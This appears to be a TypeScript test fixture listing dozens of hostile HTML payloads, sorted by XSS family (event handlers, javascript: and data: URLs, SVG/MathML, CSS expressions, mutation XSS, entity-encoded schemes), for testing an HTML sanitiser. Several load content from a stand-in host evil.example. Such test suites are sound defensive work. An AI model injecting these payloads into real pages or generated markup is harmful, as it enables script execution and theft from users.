/**
 * Hostile HTML by family of attack, for the tests of what shows HTML (the viewer's sanitiser) and of what makes
 * it (the server's answers). Each payload tries to run `window.pwned = 1` or to reach another address.
 */
export const HOSTILE_HTML: Record<string, Array<[string, string]>> = {
  'script elements': [
    ['script tag', '<script>window.pwned=1</script><p>x</p>'],
    ['script in uppercase with attributes', '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>'],
    ['module script', '<script type="module">import("https://evil.example/x.js")</script>'],
    ['script split by a nested script', '<scr<script>ipt>window.pwned=1</scr</script>ipt>'],
  ],
  'event handlers': [
    ['img onerror', '<img src=x onerror="window.pwned=1">'],
    ['img onload with valid src', '<img src="https://ok.example/a.png" onload="window.pwned=1">'],
    ['body onload', '<body onload="window.pwned=1"><p>x</p></body>'],
    ['event attribute on text', '<p onclick="window.pwned=1" onmouseover="window.pwned=1">x</p>'],
    ['details ontoggle', '<details open ontoggle="window.pwned=1"><summary>x</summary></details>'],
    ['button onclick', '<button onclick="window.pwned=1">x</button>'],
    ['input that focuses itself', '<input autofocus onfocus="window.pwned=1">'],
    ['media source onerror', '<video><source onerror="window.pwned=1"></video>'],
    ['animation start', '<p style="animation-name:spin" onanimationstart="window.pwned=1">x</p>'],
    ['target blank with opener', '<a href="https://ok.example/" target="_blank" onclick="window.pwned=1">ok</a>'],
  ],
  'script URLs': [
    ['javascript: link', '<a href="javascript:window.pwned=1">x</a>'],
    ['mixed-case javascript: link', '<a href="JaVaScRiPt:window.pwned=1">x</a>'],
    ['leading blanks before javascript:', '<a href="  \n javascript:window.pwned=1">x</a>'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">x</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['file: link', '<a href="file:///etc/passwd">x</a>'],
    ['javascript: image', '<img src="javascript:window.pwned=1">'],
    ['data: image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">'],
    ['blob: image', '<img src="blob:https://evil.example/1">'],
    ['srcset', '<img src="https://ok.example/a.png" srcset="https://evil.example/a.png 1x, javascript:alert(1) 2x">'],
    ['image map area', '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:window.pwned=1"></map>'],
  ],
  'SVG and MathML': [
    ['svg onload', '<svg onload="window.pwned=1"><circle r="4"/></svg>'],
    ['svg script', '<svg><script>window.pwned=1</script></svg>'],
    ['svg xlink link', '<svg><a xlink:href="javascript:window.pwned=1"><text>x</text></a></svg>'],
    ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
    ['svg foreign object', '<svg><foreignObject><img src=x onerror="window.pwned=1"></foreignObject></svg>'],
    ['svg use of a data address', '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0ieCIvPg==#x"/></svg>'],
    ['math with link', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>'],
    ['math element as a link', '<math href="javascript:window.pwned=1"><mi>x</mi></math>'],
  ],
  'frames and embedded objects': [
    ['iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
    ['frameset', '<frameset><frame src="javascript:window.pwned=1"></frameset>'],
    ['object', '<object data="javascript:window.pwned=1"></object>'],
    ['embed', '<embed src="https://evil.example/x.swf">'],
    ['portal', '<portal src="https://evil.example/"></portal>'],
  ],
  CSS: [
    ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['style import', '<style>@import "https://evil.example/x.css"; p{background:url(javascript:alert(1))}</style><p>x</p>'],
    ['css expression', '<p style="width: expression(window.pwned=1)">x</p>'],
    ['css expression split by a comment', '<p style="width: expr/**/ession(window.pwned=1)">x</p>'],
    ['css url javascript', '<p style="background-image: url(javascript:window.pwned=1)">x</p>'],
    ['css url javascript in quotes', '<p style="background: url(&quot;javascript:window.pwned=1&quot;)">x</p>'],
    ['css url remote', '<p style="color:red; background: url(https://evil.example/t.png)">x</p>'],
    ['css smuggled declaration', '<p style="color: red\\;background:url(javascript:alert(1))">x</p>'],
    ['css escape in value', '<p style="color: \\72 ed; behavior: url(x.htc); -moz-binding: url(x.xml#xss)">x</p>'],
  ],
  mutation: [
    [
      'mXSS math/style',
      '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math>',
    ],
    ['mXSS noscript title', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></noscript>'],
    ['mXSS svg style', '<svg></p><style><a id="</style><img src=1 onerror=window.pwned=1>">'],
    ['mXSS form nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.pwned=1>'],
    ['template', '<template><img src=x onerror="window.pwned=1"></template>'],
    ['comment hiding markup', '<!--<img src=x onerror=window.pwned=1>--><p>x</p>'],
    ['attribute closing the tag early', '<p title="x"><img src=x onerror=window.pwned=1>">y</p>'],
  ],
  'encoded variants': [
    ['entity-encoded javascript: link', '<a href="&#106;&#97;vascript:window.pwned=1">x</a>'],
    ['hex entities with leading zeros', '<a href="&#x0006A;&#x00061;vascript:window.pwned=1">x</a>'],
    ['decimal entity without semicolon', '<a href="&#0000106avascript:window.pwned=1">x</a>'],
    ['named entity for the colon', '<a href="javascript&colon;window.pwned=1">x</a>'],
    ['tab inside javascript: link', '<a href="java&#x09;script:window.pwned=1">x</a>'],
    ['line feed inside javascript: link', '<a href="java&NewLine;script:window.pwned=1">x</a>'],
    ['null inside javascript: link', '<a href="java\u0000script:window.pwned=1">x</a>'],
    ['percent-encoded scheme', '<a href="%6Aavascript:window.pwned=1">x</a>'],
  ],
  'document and form hijacking': [
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.pwned=1">'],
    ['base href', '<base href="javascript:/"><a href="x">x</a>'],
    [
      'form action',
      '<form action="javascript:window.pwned=1"><input type="submit"><button formaction="javascript:window.pwned=1">go</button></form>',
    ],
    ['dom clobbering ids', '<img name="cookie" id="location" class="x" src="https://ok.example/a.png">'],
    ['data and aria attributes', '<p data-x="1" aria-label="y" draggable="true">x</p>'],
  ],
};

/** Every payload as [family, name, payload]. */
export const HOSTILE_CASES: Array<[string, string, string]> = Object.entries(HOSTILE_HTML).flatMap(([family, cases]) =>
  cases.map(([name, payload]): [string, string, string] => [family, name, payload]),
);
